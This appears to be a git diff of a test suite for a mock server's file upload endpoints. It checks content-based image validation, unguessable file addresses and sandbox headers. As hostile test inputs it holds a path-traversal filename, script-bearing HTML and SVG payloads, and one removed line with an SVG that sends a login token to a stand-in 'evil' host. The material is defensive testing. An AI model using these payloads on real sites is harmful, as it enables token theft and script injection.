@@ -3,7 +3,7 @@ import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest'
 import type { RunningMockServer } from '../app.js'
 import { phaseAt } from '../engine/auction.js'
 import { QueryError, selectRows } from '../engine/query.js'
-import { call, postJson, RawStomp, startStandIn, tokenFor } from './harness.js'
+import { call, postJson, RawStomp, startStandIn, TINY_PNG, tokenFor } from './harness.js'
 
 let s: RunningMockServer
 beforeAll(async () => {
@@ -197,12 +197,12 @@ describe('files', () => {
     const li = await tokenFor(s.url, 'lisi')
     const form = new FormData()
     form.append('fileType', 'image')
-    form.append('files', new Blob([Buffer.from('PNGDATA')], { type: 'image/png' }), '../../etc/p.png')
+    form.append('files', new Blob([TINY_PNG], { type: 'image/png' }), '../../etc/p.png')
     const up = await call(s.url, '/file/upload', { method: 'POST', body: form, headers: { tokenId: zhang } })
     expect(up.body.code).toBe('0')
     const attachUrl = up.body.data.attachUrl as string
     const got = await fetch(attachUrl)
-    expect(await got.text()).toBe('PNGDATA')
+    expect(new Uint8Array(await got.arrayBuffer())).toEqual(TINY_PNG)
     const rec = { attachName: 'p.png', attachType: 'png', attachUrl, objId: '2001', attachFenlei: 'image', type: 'basicImg,1' }
     expect((await postJson(s.url, '/file/save', rec, { tokenId: li })).body.code).toBe('1')
     expect((await postJson(s.url, '/file/save', rec, { tokenId: zhang })).body.code).toBe('0')
@@ -212,14 +212,60 @@ describe('files', () => {
     expect((await postJson(s.url, `/file/delete/${saved.infoId}`, undefined, { tokenId: li })).body.code).toBe('1')
     expect((await postJson(s.url, `/file/delete/${saved.infoId}`, undefined, { tokenId: zhang })).body.code).toBe('0')
   })
+
+  const jpeg = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, ...new Array(200).fill(1), 0xff, 0xd9])
+  const png = (size: number) => {
+    const b = new Uint8Array(size)
+    b.set(TINY_PNG)
+    return b
+  }
+  const text = (t: string) => new Uint8Array(new TextEncoder().encode(t))
+  const svg = text('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>')
+  const MB = 1024 * 1024
+  const uploads: [string, Uint8Array<ArrayBuffer>, string, 'png' | 'jpg' | null][] = [
+    ['a PNG', TINY_PNG, 'a.png', 'png'],
+    ['a JPEG', jpeg, 'a.jpeg', 'jpg'],
+    ['a PNG named .txt, kept as the PNG it is', TINY_PNG, 'a.txt', 'png'],
+    ['a PNG of 2 MB', png(2 * MB), 'big.png', 'png'],
+    ['a PNG of 2 MB and a byte', png(2 * MB + 1), 'big.png', null],
+    ['a PNG of 3 MB', png(3 * MB), 'big.png', null],
+    ['an HTML page renamed .jpg', text('<html><script>alert(1)</script></html>'), 'page.jpg', null],
+    ['an SVG with a script', svg, 'x.svg', null],
+    ['an SVG renamed .jpg', svg, 'x.jpg', null],
+    ['a GIF', text('GIF89a\u0001\u0000\u0001\u0000;'), 'a.gif', null],
+    ['an empty file', new Uint8Array(0), 'a.png', null],
+  ]
+  it.each(['/file/upload', '/file/uploadAndSave'])('%s takes only JPEG and PNG pictures of at most 2 MB, by their content', async (path) => {
+    const token = await tokenFor(s.url, 'zhangsan')
+    const records = async () => (await call(s.url, '/file/selectAll?objId=10001&userOwner=zhangsan', { headers: { tokenId: token } })).body.data.length as number
+    for (const [name, bytes, file, kind] of uploads) {
+      const form = new FormData()
+      form.append('fileType', 'image')
+      form.append(path === '/file/upload' ? 'files' : 'file', new Blob([bytes], { type: 'image/png' }), file)
+      const before = await records()
+      const res = await call(s.url, path, { method: 'POST', body: form, headers: { tokenId: token } })
+      if (kind) {
+        expect(res.status, name).toBe(200)
+        const url = res.body.data.attachUrl as string
+        expect(url, name).toMatch(new RegExp(`/files/[0-9a-f]{32}\\.${kind}$`))
+        const got = await fetch(url)
+        expect(got.headers.get('content-type'), name).toBe(kind === 'png' ? 'image/png' : 'image/jpeg')
+        expect((await got.arrayBuffer()).byteLength, name).toBe(bytes.length)
+      } else {
+        const msg = '请上传 jpg、png 格式且不超过 2M 的图片'
+        expect(res.status, name).toBe(400)
+        expect(res.body, name).toEqual({ code: path === '/file/upload' ? '1' : 1, msg, data: { msg } })
+        expect(await records(), name).toBe(before)
+      }
+    }
+  })
 })
 
 describe('files of items', () => {
-  const svg = '<svg xmlns="http://www.w3.org/2000/svg" onload="fetch(\'//evil/\'+localStorage.tokenId)"/>'
   const upload = async (token: string) => {
     const form = new FormData()
     form.append('fileType', 'image')
-    form.append('files', new Blob([svg], { type: 'image/svg+xml' }), 'x.svg')
+    form.append('files', new Blob([TINY_PNG], { type: 'image/png' }), 'x.png')
     return (await call(s.url, '/file/upload', { method: 'POST', body: form, headers: { tokenId: token } })).body.data.attachUrl as string
   }
   const itemFiles = async (token: string) => (await call(s.url, '/bid/item/selectItemInfo/2001?type=3', { headers: { tokenId: token } })).body.data.itemFiles as { attachUrl: string }[]
@@ -237,11 +283,11 @@ describe('files of items', () => {
     form.append('fileType', 'image')
     form.append('type', 'aboutAttach')
     form.append('objId', '2001')
-    form.append('file', new Blob([svg], { type: 'image/svg+xml' }), 'y.svg')
+    form.append('file', new Blob([TINY_PNG], { type: 'image/png' }), 'y.png')
     expect((await call(s.url, '/file/uploadAndSave', { method: 'POST', body: form, headers: { tokenId: li } })).body.code).toBe(0)
     const files = await itemFiles(await tokenFor(s.url, 'zhangsan'))
     expect(files.length).toBeGreaterThan(0)
-    expect(files.every((f) => !f.attachUrl.includes(attachUrl.split('/files/')[1]!) && !/y\.svg/.test(JSON.stringify(f)))).toBe(true)
+    expect(files.every((f) => !f.attachUrl.includes(attachUrl.split('/files/')[1]!) && !/y\.png/.test(JSON.stringify(f)))).toBe(true)
   })
 
   it('uploads get addresses nobody can guess, and no file runs as a page', async () => {
@@ -251,7 +297,7 @@ describe('files of items', () => {
     const id = (u: string) => /\/files\/([^.]+)/.exec(u)![1]!
     expect(id(a)).toMatch(/^[0-9a-f]{32}$/)
     expect(id(a)).not.toBe(id(b))
-    expect((await fetch(`${s.url}/files/${Number.parseInt(id(a), 16) + 1}.svg`)).status).toBe(404)
+    expect((await fetch(`${s.url}/files/${Number.parseInt(id(a), 16) + 1}.png`)).status).toBe(404)
     const got = await fetch(a)
     expect(got.headers.get('content-security-policy')).toBe('sandbox')
     expect(got.headers.get('x-content-type-options')).toBe('nosniff')
